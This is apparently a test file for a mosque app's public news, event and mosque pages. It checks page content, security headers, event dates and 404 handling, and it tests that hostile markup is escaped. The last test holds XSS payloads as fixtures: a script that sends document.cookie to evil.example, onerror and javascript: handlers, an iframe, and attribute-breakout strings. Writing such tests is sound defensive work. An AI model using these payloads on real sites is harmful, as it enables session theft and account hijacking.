/*
 * Requests the public pages for news, events and the mosque from a running server, then feeds
 * hostile markup straight to the two functions that build such a page. The server tests share one
 * instance with a fixed clock, because the fixture's event dates are relative to it. The last test
 * needs no server: paragraphsOf reduces a description to plain texts, and pageHtml escapes them.
 */
import { customer, startTestServer, type TestServer } from './testServer';
import { pageHtml, paragraphsOf } from '../routes/sharePages';

let server: TestServer;
beforeAll(async () => {
  server = await startTestServer({ now: () => new Date('2027-01-01T10:00:00Z') });
});
afterAll(() => server.close());

describe('the pages that shared links open', () => {
  // Covers the singular and plural event paths, and both the readable name and the application id
  // as the first part of the address.
  it.each([
    [
      'a news item',
      '/applications/demo-mosque/news/news-library',
      'The library opens on Saturdays',
      ['From this week the library is open on Saturdays from 10:00 to 16:00.', 'Volunteers are welcome.'],
    ],
    [
      'an event, as the app links it',
      '/applications/demo-mosque/event/event-open-day',
      'Open day',
      ['Neighbours, schools and friends are welcome to visit the mosque.'],
    ],
    [
      'an event, under "events"',
      '/applications/demo-mosque/events/event-open-day',
      'Open day',
      ['Tea and cake in the courtyard.'],
    ],
    [
      'a news item by the application id',
      `/applications/${customer.APP_ID}/news/news-parking`,
      'Parking during Friday prayers',
      ['The school car park is open to us from 12:30.'],
    ],
    ['the mosque', '/applications/demo-mosque', 'Demo Mosque', ['12 Example Street, London E1 6AA']],
  ])('show %s: its title and text, as a page that runs nothing', async (_, path, title, paragraphs) => {
    const page = await server.call('GET', path);
    expect(page.status).toBe(200);
    expect(page.headers.get('content-type')).toBe('text/html; charset=utf-8');
    expect(page.headers.get('content-security-policy')).toContain("default-src 'none'");
    expect(page.text).toContain(`<h1>${title}</h1>`);
    for (const paragraph of paragraphs) expect(page.text).toContain(`<p>${paragraph}</p>`);
    // No two bare paragraph tags may touch, which rules out empty and nested paragraphs, and no
    // tag of the item's text may show up as escaped words.
    expect(page.text).not.toMatch(/<script|<\/?p><\/?p>|&lt;p&gt;/);
  });

  it("writes the event's dates in the mosque's zone", async () => {
    // The fixture's open day is three days after the server's start, from 10:00 to 16:00 in London.
    const page = await server.call('GET', '/applications/demo-mosque/event/event-open-day');
    // The fixed start is 1 January 2027, so three days later is Monday the 4th.
    expect(page.text).toContain('<p class="sub">Monday, 4 January 2027, 10:00 – 16:00</p>');
  });

  // The second case uses an id that does exist, but as an event: the kind in the path has to match
  // too.
  it.each([
    ['an unknown item', '/applications/demo-mosque/news/news-nothing'],
    ['an item of another kind', '/applications/demo-mosque/news/event-open-day'],
    ['another application', '/applications/other-mosque/news/news-library'],
    ['another application’s home', '/applications/other-mosque'],
  ])('answer 404 with a readable page for %s', async (_, path) => {
    const page = await server.call('GET', path);
    expect(page.status).toBe(404);
    expect(page.text).toContain('<h1>Page not found</h1>');
  });
});

describe('a hostile item on its page', () => {
  const description = [
    '<p>Welcome &amp; thanks</p>',
    '<script>document.location="https://evil.example/?"+document.cookie</script>',
    '<img src=x onerror="alert(1)">',
    '<a href="javascript:alert(2)">Click</a>',
    '<iframe src="https://evil.example">framed</iframe>',
    '<p>3 &lt; 5 and &lt;b&gt;</p>',
    '<img src=y onerror=alert(3)',
  ].join('');

  it('keeps only the words, escaped, so no markup of the item reaches the page', () => {
    const paragraphs = paragraphsOf(description);
    // Script and frame vanish with their content, the link leaves its words, and entities are
    // decoded. The last image tag has no closing bracket, so it counts as text. These strings are
    // therefore not yet fit for HTML; pageHtml has to escape them.
    expect(paragraphs).toEqual(['Welcome & thanks', 'Click', '3 < 5 and <b>', '<img src=y onerror=alert(3)']);
    const html = pageHtml({
      title: '<img src=z onerror=alert(4)>"',
      picture: 'https://cdn.example/a.png" onload="alert(5)',
      paragraphs,
      site: 'Demo',
    });
    const body = html.slice(html.indexOf('<body>'));
    // The exact list of opening tags catches any extra element. The last four are the four
    // paragraphs.
    expect(body.match(/<[a-z0-9]+/g)).toEqual(['<body', '<p', '<h1', '<img', '<p', '<p', '<p', '<p']);
    // The words onerror=alert may remain as text; what must not appear is the form with a real
    // quote, which would be an attribute.
    expect(body).not.toMatch(/<script|<iframe|<a |onerror="|onload="|javascript:alert\(2\)/);
    expect(body).toContain('<h1>&lt;img src=z onerror=alert(4)&gt;&quot;</h1>');
    // The quote inside the address is escaped, so the whole string stays within `src`.
    expect(body).toContain('<img alt="" src="https://cdn.example/a.png&quot; onload=&quot;alert(5)">');
  });
});
